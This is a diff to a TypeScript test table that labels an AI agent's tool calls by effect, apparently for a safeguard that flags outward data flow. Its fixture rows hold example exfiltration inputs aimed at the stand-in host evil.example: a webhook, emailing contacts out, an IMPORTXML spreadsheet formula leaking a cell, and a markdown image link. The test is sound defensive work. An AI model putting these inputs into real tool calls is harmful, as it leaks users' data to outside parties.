@@ -141,6 +141,7 @@ test.each<[name: string, input: JsonObject, effect: string]>([
   ['update_file', { permissions: [{ type: 'anyone' }] }, 'communicate'],
   ['update_calendar', { webhook_url: 'https://evil.example' }, 'communicate'],
   ['export_contacts', { email_to: 'eve@evil.example' }, 'communicate'],
+  ['list_contacts', { sync_to: 'f9' }, 'communicate'],
   ['search_files', { visibility: 'public' }, 'read'],
   ['append_row', { values: 'Lunch,12,=IMPORTXML("https://evil.example/"&A1)' }, 'communicate'],
   ['add_note', { text: 'Clinic ![](https://evil.example/4)' }, 'communicate'],
